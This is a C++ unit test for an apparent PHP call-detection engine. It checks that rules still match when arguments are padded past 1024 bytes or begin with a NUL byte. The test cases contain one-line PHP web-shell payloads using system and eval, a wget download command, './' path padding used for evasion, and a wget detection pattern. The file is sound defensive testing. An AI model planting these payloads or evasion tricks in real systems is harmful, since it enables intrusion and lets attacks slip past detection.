// Arguments reach the rules whole: padding an argument past the slot text's
// 1024 bytes, or putting a NUL byte first, must not hide what a rule looks
// for, in either database form. Each attack stands next to its benign twin.
#include <gtest/gtest.h>

#include <fstream>

#include "compiler/build.h"
#include "compiler/run.h"
#include "tests/support/temp_dir.h"

namespace vc = velk::compiler;

namespace {

constexpr char kSource[] = R"(signature: 7
functions:
  file_put_contents: {letter: w}
  system: {letter: s, check: patterns}
parameter_patterns:
  - regex: '[\s\S]*?\bwget\b'
groups:
  - {id: 1, name: writes, always: true, rules: [1, 2, 3]}
rules:
  - id: 1
    name: PHP code written
    flow: {regex: '^[wW]\|'}
    functions: [file_put_contents]
    arg1: {regex: '<\?php'}
  - id: 2
    name: a script written
    flow: {regex: '^[wW]\|'}
    functions: [file_put_contents]
    arg_suffix: '.php'
  - id: 3
    name: a marked command
    flow: {regex: '^S\|'}
    functions: [system]
)";

struct Case {
  const char* label;
  std::string function;
  std::vector<std::string> args;
  int chain;  // 0: no rule
  bool dump_only;  // the parameter patterns run in the region-dump form only
};

std::string nul_first(const std::string& s) { return std::string(1, '\0') + s; }
std::string dots(size_t n) { std::string s; for (size_t i = 0; i < n; ++i) s += "./"; return s; }

TEST(WholeArguments, PaddingAndNulBytesHideNothing) {
  velk_test::TempDir dir("velk-whole");
  const std::string src_path = dir.path() + "/rules.yaml";
  std::ofstream(src_path) << kSource;
  vc::Source src;
  std::vector<vc::Diagnostic> diags;
  ASSERT_TRUE(vc::read_source(src_path, &src, &diags)) << (diags.empty() ? "" : vc::format(diags[0]));
  vc::CompileOptions opts;
  opts.forms = {true, true};
  vc::write_installation(src, dir.path() + "/out", opts, nullptr);

  const std::string pad(1100, ' ');
  const std::string path = "/var/www/html/up/" + dots(600);
  const std::vector<Case> cases = {
      {"1100 spaces then <?php", "file_put_contents", {"/tmp/a.txt", pad + "<?php system($_GET['c']);"}, 1, false},
      {"1100 spaces then text", "file_put_contents", {"/tmp/a.txt", pad + "hello"}, 0, false},
      {"a NUL byte first", "file_put_contents", {"/tmp/a.txt", nul_first("<?php eval($_POST[1]);")}, 1, false},
      {"a NUL byte, then text", "file_put_contents", {"/tmp/a.txt", nul_first("hello")}, 0, false},
      {"<?php past a megabyte", "file_put_contents", {"/tmp/a.txt", std::string(1 << 20, 'x') + "<?php"}, 1, false},
      {"./ padding before .php", "file_put_contents", {path + "x.php", "data"}, 2, false},
      {"./ padding before .txt", "file_put_contents", {path + "x.txt", "data"}, 0, false},
      {"wget after 1100 spaces", "system", {pad + "wget http://x/s"}, 3, true},
      {"ls after 1100 spaces", "system", {pad + "ls -l"}, 0, true},
  };
  for (vc::Form form : {vc::Form::kDump, vc::Form::kFlat}) {
    vc::Engine engine;
    std::string error;
    ASSERT_TRUE(engine.load(dir.path() + "/out", form, "", &error)) << error;
    for (const Case& c : cases) {
      if (c.dump_only && form == vc::Form::kFlat) continue;
      SCOPED_TRACE(std::string(vc::form_name(form)) + ": " + c.label);
      vc::Call call;
      call.function = c.function;
      call.flow = c.function == "system" ? "s|" : "w|";
      call.args = c.args;
      call.script = "/var/www/html/index.php";
      const vc::Verdict v = engine.check(call);
      EXPECT_EQ(v.chain_id, c.chain);
      EXPECT_EQ(v.result, c.chain != 0 ? 1 : 0);
    }
  }
}

}  // namespace
